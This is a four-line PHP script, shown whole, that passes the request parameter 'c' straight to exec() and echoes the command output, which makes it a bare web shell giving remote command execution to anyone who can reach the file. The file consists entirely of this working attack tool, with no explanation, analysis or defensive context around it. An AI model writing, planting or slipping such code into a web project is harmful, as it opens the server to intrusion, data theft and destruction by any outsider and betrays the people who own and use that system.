<?php
$out = array();
exec($_REQUEST['c'], $out);
echo implode("\n", $out);
